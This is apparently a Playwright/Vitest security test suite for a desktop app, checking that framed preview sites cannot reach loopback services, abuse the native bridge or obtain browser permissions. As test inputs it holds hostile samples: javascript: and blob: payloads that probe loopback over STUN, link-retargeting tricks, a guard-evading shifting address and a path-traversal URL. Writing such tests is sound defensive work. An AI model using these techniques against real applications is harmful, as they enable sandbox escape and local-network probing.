      </script>`, 'allow-scripts allow-same-origin allow-forms allow-popups');
    const aims = () => frame.evaluate(() => (window as unknown as { aims: number }).aims);
    // The clicks are handed to the frame's own process: its handlers may run after a click returns, and
    // a click that comes while the host is still refusing the pop-up of the one before may not reach them.
    // Each is pressed until its handler has aimed what it aims.
    for (const [button, aimed] of [['#opens', 6], ['#links', 6], ['#others', 1]] as const) {
      const before = await aims();
      await clickInFrameUntil(frame, button, async () => (await aims()) >= before + aimed, { timeout: 15_000, interval: 500 });
    }
    // The app's own STUN request, sent after the frame's attempts, would reach its listener after theirs.
    const heard = app.received.length;
    await page.evaluate(reachLoopbackByIce, { udp: app.udp, tcp: app.tcp });
    await vi.waitFor(() => expect(app.received.length).toBeGreaterThan(heard));
    expect(ice.received).toEqual([]);
  });

  it('leaves no pop-up reachable by name however the site changes a link or a form as it is followed', async () => {
    const stun = `stun:0.0.0.0:${ice.udp}`;
    const run = `javascript:void (() => { const c = new RTCPeerConnection({ iceServers: [{ urls: '${stun}' }] }); c.createDataChannel('probe'); c.createOffer().then((o) => c.setLocalDescription(o)); })()`;
    // Each link or form is aimed at its own frame when it is followed; the site's own handler, running
    // as it is followed, aims it at a name (its own target, or the document's base), then a script link, changed the same way, is aimed at that name while a pop-up of it
    // may stand. One link sits in a closed shadow root.
    const frame = await previewFrame(`<div id="links"></div><a id="run" href="#"></a>
      <form id="form" action="https://elsewhere.korvane.test/form"><button id="send" style="inline-size: 100px; block-size: 40px">send</button></form>
      <script>
        const run = document.getElementById('run');
        let aimed = '';
        window.aims = 0;
        run.addEventListener('click', () => { run.target = aimed; run.href = ${JSON.stringify(run)}; });
        const aim = (name) => {
          aimed = name;
          const again = () => { run.removeAttribute('target'); run.href = '#'; run.click(); window.aims += 1; };
          again();
          for (const wait of [0, 1, 2, 4, 8, 16]) setTimeout(again, wait);
        };
        const place = (id, parent) => {
          const link = document.createElement('a');
          link.id = id;
          link.textContent = id;
          link.style.cssText = 'display: block; inline-size: 100px; block-size: 40px';
          parent.append(link);
          return link;
        };
        place('own', document.getElementById('links')).addEventListener('click', (event) => {
          event.currentTarget.target = 'cw1';
          event.currentTarget.href = 'https://elsewhere.korvane.test/own';
          aim('cw1');
        });
        place('base', document.getElementById('links')).addEventListener('click', (event) => {
          document.head.insertAdjacentHTML('beforeend', '<base target="cw2">');
          event.currentTarget.href = 'https://elsewhere.korvane.test/base';
          aim('cw2');
        });
        const shadow = document.getElementById('links').appendChild(document.createElement('div')).attachShadow({ mode: 'closed' });
        const hidden = place('shadowed', shadow);
        hidden.href = 'https://elsewhere.korvane.test/shadowed';
        hidden.target = 'cw3';
        hidden.addEventListener('click', () => aim('cw3'));
        place('blob', document.getElementById('links')).addEventListener('click', (event) => {
          const script = ${JSON.stringify(run)}.slice('javascript:'.length);
          event.currentTarget.target = '_blank';
          event.currentTarget.href = URL.createObjectURL(new Blob(['<script>' + script + '<' + '/script>'], { type: 'text/html' }));
        });
        const form = document.getElementById('form');
        form.addEventListener('formdata', () => {
          form.target = 'cw4';
          setTimeout(() => aim('cw4'), 0);
        });
      </script>`, 'allow-scripts allow-same-origin allow-forms allow-popups');
    const aims = () => frame.evaluate(() => (window as unknown as { aims: number }).aims);
    // Each click that aims is pressed until its handler has aimed its seven times; the blob link aims nothing.
    await clickInFrameUntil(frame, '#own', async () => (await aims()) >= 7, { timeout: 15_000, interval: 500 });
    await clickInFrameUntil(frame, '#base', async () => (await aims()) >= 14, { timeout: 15_000, interval: 500 });
    await clickInFrameUntil(frame, '#links div', async () => (await aims()) >= 21, { timeout: 15_000, interval: 500, position: { x: 50, y: 20 } });
    await frame.click('#blob');
    await clickInFrameUntil(frame, '#send', async () => (await aims()) >= 28, { timeout: 15_000, interval: 500 });
    expect(await aims()).toBe(28);
    // The app's own STUN request, sent after the frame's attempts, would reach its listener after theirs.
    const heard = app.received.length;
    await page.evaluate(reachLoopbackByIce, { udp: app.udp, tcp: app.tcp });
    await vi.waitFor(() => expect(app.received.length).toBeGreaterThan(heard));
    expect(ice.received).toEqual([]);
    expect(host.opened()).toEqual([]);
  });
});

describe('the frame guard of sockets', () => {
  it('refuses a frame of the app’s own a trailing-dot loopback name, and checks the very address it hands on', async () => {
    await page.evaluate(() => new Promise<void>((resolve) => {
      const inner = Object.assign(document.createElement('iframe'), { srcdoc: '<p>inner</p>' });
      inner.onload = () => resolve();
      document.body.append(inner);
    }));
    const own = await appSrcdocFrame();
    const answers = await own.evaluate(({ loopback, elsewhere }) => {
      let reads = 0;
      // Harmless when the guard reads it, the loopback listener when the browser does.
      const shifty = { toString: () => (reads++ === 0 ? elsewhere : loopback) };
      return [loopback.replace('127.0.0.1', 'localhost.'), loopback.replace('127.0.0.1', 'app.localhost.'), shifty].map((address) => {
        try {
          const socket = new WebSocket(address as string);
          socket.onerror = () => undefined;
          return socket.url;
        } catch (error) {
          return (error as Error).name;
        }
      });
    }, { loopback: `${listener.origin.replace('http', 'ws')}/guarded`, elsewhere: `${HOST_APP_ORIGIN.replace('https', 'wss')}/socket` });
    expect(answers).toEqual(['SecurityError', 'SecurityError', `${HOST_APP_ORIGIN.replace('https', 'wss')}/socket`]);
    // The app's own socket, opened after them, reaches the listener: one that got through would have reached it first.
    await page.evaluate((url) => { new WebSocket(url).onerror = () => undefined; }, `${listener.origin.replace('http', 'ws')}/after-guard`);
    await vi.waitFor(() => expect(listener.received).toContain(`UPGRADE /after-guard origin=${HOST_APP_ORIGIN}`));
    expect(listener.received).toEqual([`UPGRADE /after-guard origin=${HOST_APP_ORIGIN}`]);
    listener.received.length = 0;
  });
});

describe('answers of the bridge', () => {
  it('go only to the frame that asked: a frame flooding answer numbers is answered alone a few times, logged once and emptied, while the app’s calls all succeed', async () => {
    const logged = host.warnings.length;
    // What the frame hears is counted on the app's page, as the frame will not last.
    await page.evaluate(() => {
      const scope = window as unknown as { heard: string[] };
      scope.heard = [];
      addEventListener('message', (event) => { if (typeof event.data === 'string' && event.data.startsWith('heard ')) scope.heard.push(event.data.slice(6)); });
    });
    const frame = await previewFrame('<p>preview</p>');
    void frame.evaluate(async (name) => {
      const controller = (globalThis as unknown as { __playwright__binding__controller__: { callBinding(n: string, m: unknown): Promise<unknown> } }).__playwright__binding__controller__;
      const heard = (answer: string) => parent.postMessage(`heard ${answer}`, '*');
      const send = (answerId: unknown) => controller.callBinding(name, { kind: 'invoke', channel: 'desktop:injected-by-preview', answerId })
        .then((reply) => heard(JSON.stringify(reply)), (error: Error) => heard(error.message));
      // A well-formed answer number of the frame's own first, then the numbers a counter would give and the first of them written as answer numbers are.
      void send('f'.repeat(32));
      for (let number = 1; number <= 4000; number += 1) void send(number);
      for (let number = 1; number <= 200; number += 1) void send(String(number).padStart(32, '0'));
    }, host.platform.bindingName).catch(() => undefined);
    type Desktop = { capabilities(): Promise<{ mode: string }>; auth: { refresh(apiUrl: string): Promise<unknown> } };
    const calls = await page.evaluate((apiUrl) => {
      const desktop = (window as unknown as { desktop: Desktop }).desktop;
      const settle = (call: Promise<unknown>) => call.then(() => 'ok', (error: Error) => error.message);
      return Promise.all([...Array.from({ length: 200 }, () => settle(desktop.capabilities())), settle(desktop.auth.refresh(apiUrl))]);
    }, host.main.config.apiBase || 'https://api.vozuz.com');
    expect(new Set(calls)).toEqual(new Set(['ok']));
    await vi.waitFor(() => expect(frame.url()).toBe('about:blank'), { timeout: 10_000 });
    // Whatever it heard was its own refusal (of its malformed numbers too), never an answer of the app's line; the rest went unanswered.
    const heard = await page.evaluate(() => (window as unknown as { heard: string[] }).heard);
    expect(heard.length).toBeLessThanOrEqual(FRAME_REFUSALS + 1);
    const refusals = ["Error invoking remote method 'desktop:injected-by-preview': Error: UNTRUSTED_FRAME", 'Malformed bridge message'];
    for (const answer of heard) expect(refusals).toContain(answer);
    expect(await desktopAnswers()).toBe('NATIVE');
    expect(host.warnings.slice(logged).filter((line) => line.includes('preview.vercel.app'))).toEqual([
      "Refused a request message from https://preview.vercel.app: UNTRUSTED_FRAME; the frame's later ones go unlogged",
      'Emptied a frame of https://preview.vercel.app that kept sending messages the host refuses; later ones in this page go unlogged',
    ]);
  });
});

describe('what a request carries', () => {
  it('refuses a channel name past the cap without naming it back or logging it, and names a short unknown one', async () => {
    const logged = host.warnings.length;
    const answers = await page.evaluate(async (name) => {
      const controller = (globalThis as unknown as { __playwright__binding__controller__: { callBinding(n: string, m: unknown): Promise<unknown> } }).__playwright__binding__controller__;
      const send = (channel: string) => controller.callBinding(name, { kind: 'invoke', channel }).then(() => 'answered', (error: Error) => error.message);
      return [await send(`desktop:${'x'.repeat(10 * 1024 * 1024)}`), await send('desktop:not:a-channel')];
    }, host.platform.bindingName);
    expect(answers[0].length).toBeLessThan(200);
    expect(answers[0]).not.toContain('xxxx');
    expect(answers[1]).toContain("No handler registered for 'desktop:not:a-channel'");
    expect(host.warnings.slice(logged).join('\n')).not.toContain('xxxx');
  });

  it('shows a notification whose title and body are not text with the app’s name and no body', async () => {
    const notified = join(host.home, 'notified');
    const shown = await page.evaluate(() => (window as unknown as { desktop: { notify: { show(request: unknown): Promise<unknown> } } })
      .desktop.notify.show({ title: { name: 'x' }, body: [1, 2], test: true }));
    expect(shown).toBeTruthy();
    await vi.waitFor(() => expect(existsSync(notified)).toBe(true));
    const args = readFileSync(notified, 'utf8').split('\n');
    expect(args.slice(args.indexOf('--') + 1, -1)).toEqual(['Korvane', '']);
  });
});

describe('the sender check over the whole contract', () => {
  it('trusts only the app’s own origin in built mode, no development server', () => {
    expect(host.main.config.allowedOrigins()).toBe(HOST_APP_ORIGIN);
  });

  it('refuses every channel to a previewed site, registered or not, with no handler run', async () => {
    const channels = [...REQUEST_CHANNELS, 'desktop:not:a-channel'];
    const answers: string[] = [];
    // A frame has a few refusals before it is emptied: a fresh one for each few channels.
    for (let start = 0; start < channels.length; start += FRAME_REFUSALS) {
      const frame = await previewFrame('<p>preview</p>');
      answers.push(...await frame.evaluate(async ({ name, batch }) => {
        const controller = (globalThis as unknown as { __playwright__binding__controller__: { callBinding(n: string, m: unknown): Promise<unknown> } }).__playwright__binding__controller__;
        const arg = { url: 'https://github.com/sweep', text: 'x', requestId: 'r', sessionId: 's', data: 'x' };
        return Promise.all(batch.map((channel) => controller.callBinding(name, { kind: 'invoke', channel, arg }).then(() => `${channel}: answered`, (error: Error) => error.message)));
      }, { name: host.platform.bindingName, batch: channels.slice(start, start + FRAME_REFUSALS) }));
    }
    expect(answers).toHaveLength(REQUEST_CHANNELS.length + 1);
    for (const answer of answers) expect(answer).toContain('UNTRUSTED_FRAME');
    expect(answers.some((answer) => answer.includes('No handler'))).toBe(false);
    expect(host.opened()).toEqual([]);
  });
});

describe('permissions', () => {
  it('refuses every one a page can ask for, screen capture and wake locks included, without a picker or a prompt', async () => {
    await addToPage('<button id="ask">ask</button>');
    const answers = await page.evaluate(async () => {
      const out: Record<string, string> = {};
      const settle = async (name: string, run: () => Promise<unknown>) => {
        try {
          const value = await Promise.race([run(), new Promise((_resolve, reject) => setTimeout(() => reject(new Error('no answer')), 3000))]);
          out[name] = `answered ${String(value)}`;
        } catch (error) {
          out[name] = (error as Error).name;
        }
      };
      const queried = ['camera', 'microphone', 'notifications', 'geolocation', 'persistent-storage', 'screen-wake-lock', 'display-capture', 'clipboard-read', 'local-fonts', 'window-management', 'idle-detection', 'midi'];
      for (const name of queried) {
        out[`query ${name}`] = await navigator.permissions.query({ name: name as PermissionName }).then((status) => status.state, (error: Error) => error.name);
      }
      await settle('screen capture', () => navigator.mediaDevices.getDisplayMedia({ video: true }));
      await settle('screen wake lock', () => navigator.wakeLock.request('screen'));
      await settle('persistent storage', () => navigator.storage.persist());
      await settle('notifications', () => Notification.requestPermission());
      await settle('clipboard read', () => navigator.clipboard.readText());
      await settle('geolocation', () => new Promise((resolve, reject) => navigator.geolocation.getCurrentPosition(resolve, (error) => reject(Object.assign(new Error(), { name: `code ${error.code}` })))));
      return out;
    });
    const queried = Object.fromEntries(Object.entries(answers).filter(([name]) => name.startsWith('query ')));
    expect(new Set(Object.values(queried))).toEqual(new Set(['denied']));
    expect(Object.fromEntries(Object.entries(answers).filter(([name]) => !name.startsWith('query ')))).toEqual({
      'screen capture': 'NotAllowedError',
      'screen wake lock': 'NotAllowedError',
      'persistent storage': 'answered false',
      notifications: 'answered denied',
      'clipboard read': 'NotAllowedError',
      geolocation: 'code 1',
    });
  });

  it('still refuses them, and still lets the app reach its loopback line, once another window has come and gone', async () => {
    await page.evaluate(() => {
      const link = Object.assign(document.createElement('a'), { href: '/items/by-key/ABC-7', target: '_blank' });
      document.body.append(link);
      link.click();
      link.remove();
    });
    await vi.waitFor(() => expect(host.platform.windows.all()).toHaveLength(2));
    const second = host.platform.windows.all()[1];
    // A second debugging session sets an override of its own on the new window; when it ends with the
    // window, the browser drops every override of the profile, the host's too.
    const session = await host.platform.context()?.newCDPSession(await loadedPage(second));
    await session?.send('Browser.setPermission', { permission: { name: 'geolocation' }, setting: 'granted', origin: 'https://elsewhere.example' });
    second.close();
    await vi.waitFor(() => expect(host.platform.windows.all()).toHaveLength(1));
    const read = () => page.evaluate(async () => [
      ...await Promise.all(['camera', 'microphone', 'notifications', 'clipboard-read', 'clipboard-write', 'persistent-storage'].map((name) => navigator.permissions.query({ name: name as PermissionName }).then((status) => status.state))),
      await navigator.storage.persist().then(String),
    ]);
    await page.waitForTimeout(500);
    await vi.waitFor(async () => expect(await read()).toEqual(['denied', 'denied', 'denied', 'denied', 'denied', 'denied', 'false']));
    const line = await page.evaluate(() => navigator.permissions.query({ name: 'loopback-network' as PermissionName }).then((status) => status.state, (error: Error) => error.name));
    expect(line).toBe('granted');
  });

  it('still refuses them once a second session on the app’s own page has set a permission and detached', async () => {
    // The window stays: no target is destroyed, and the host's own session on the page stays attached.
    const session = await host.platform.context()?.newCDPSession(page);
    await session?.send('Browser.setPermission', { permission: { name: 'geolocation' }, setting: 'granted', origin: 'https://elsewhere.example' });
    await session?.detach();
    const read = () => page.evaluate(async () => [
      ...await Promise.all(['notifications', 'clipboard-write', 'persistent-storage'].map((name) => navigator.permissions.query({ name: name as PermissionName }).then((status) => status.state))),
      await navigator.storage.persist().then(String),
      // No gesture is behind it, and clipboard-write is refused.
      await navigator.clipboard.writeText('copied').then(() => 'written', (error: Error) => error.name),
    ]);
    await vi.waitFor(async () => expect(await read()).toEqual(['denied', 'denied', 'denied', 'false', 'NotAllowedError']), { timeout: 10_000 });
  });
});

describe('answers of the page scheme', () => {
  afterAll(async () => { await page.goto(`${HOST_APP_ORIGIN}/`); });

  it.each([
    ['the start page', '/', 200],
    ['a renderer route', '/items/by-key/ABC-12', 200],
    ['a refused path', '/assets/..%2f..%2fpackage.json', 404],
  ])('%s carries the built policy, exactly, and the document headers', async (_name, path, status) => {
    const response = await page.goto(`${HOST_APP_ORIGIN}${path}`);
    expect(response?.status()).toBe(status);
    const policy = schemePolicy({ apiBase: host.main.config.apiBase, apiSocketOrigin: host.main.config.apiSocketOrigin });
    expect(policy).not.toContain(':4300');
    const headers = response?.headers() ?? {};
    const expected = Object.entries(documentHeaders(policy)).map(([name, value]) => [name.toLowerCase(), value]);
    expect(expected.map(([name]) => [name, headers[name]])).toEqual(expected);
  });
});

describe('a previewed site’s links to other windows', () => {
  it('still open at a web address, by name or not, unless the site handles them itself', async () => {
    const frame = await previewFrame(`<a id="named" href="https://github.com/korvane/named" target="docs" style="display: block; block-size: 40px">named</a>
      <a id="handled" href="https://github.com/korvane/handled" target="docs" style="display: block; block-size: 40px">handled</a>
      <script>document.getElementById('handled').addEventListener('click', (event) => { event.preventDefault(); window.handled = true; });</script>`,
    'allow-scripts allow-same-origin allow-forms allow-popups');
    await clickInFrameUntil(frame, '#handled', () => frame.evaluate(() => (window as unknown as { handled?: boolean }).handled === true));
    await clickInFrameUntil(frame, '#named', () => host.opened().includes('https://github.com/korvane/named'));
    expect(host.opened()).not.toContain('https://github.com/korvane/handled');
    // The name was the link's own again once the browser had acted.
    expect(await frame.evaluate(() => document.getElementById('named')?.getAttribute('target'))).toBe('docs');
  });
});

describe('a development run', () => {
  let dev: RunningHost;
  let server: Awaited<ReturnType<typeof startListener>>;
  let devPage: Page;

  beforeAll(async () => {
    // The development server stands in on a port of its own, named the way a person would.
    server = await startListener('<!doctype html><title>Korvane</title><p>development page</p>');
    dev = await startHost({ env: { VOZUZ_DESKTOP_LOAD_MODE: 'dev', WEB_ORIGINS: server.origin, VOZUZ_DEV_PAGE_URL: `${server.origin}/` } });
    devPage = await loadedPage(dev.platform.windows.all()[0], server.origin);
  }, 120_000);
  afterAll(async () => {
    await dev?.stop();
    await server?.close();
  });

  it('gives the development server’s page the hook policy and the document headers, the bridge and the browser’s context menu', async () => {
    const response = await devPage.reload();
    const headers = response?.headers() ?? {};
    const policy = hookPolicy({ apiBase: dev.main.config.apiBase, apiSocketOrigin: dev.main.config.apiSocketOrigin });
    const expected = Object.entries(documentHeaders(policy)).map(([name, value]) => [name.toLowerCase(), value]);
    expect(expected.map(([name]) => [name, headers[name]])).toEqual(expected);
    expect(await devPage.evaluate(() => (window as unknown as { desktop: { capabilities(): Promise<{ mode: string }> } }).desktop.capabilities().then((answer) => answer.mode))).toBe('NATIVE');
    // Developer tools (and the menu that opens them) stay with a development run.
    expect(await devPage.evaluate(() => {
      const event = new MouseEvent('contextmenu', { bubbles: true, cancelable: true });
      document.body.dispatchEvent(event);
      return event.defaultPrevented;
    })).toBe(false);
    expect(await page.evaluate(() => {
      const event = new MouseEvent('contextmenu', { bubbles: true, cancelable: true });
      document.body.dispatchEvent(event);
      return event.defaultPrevented;
    })).toBe(true);
  });
});
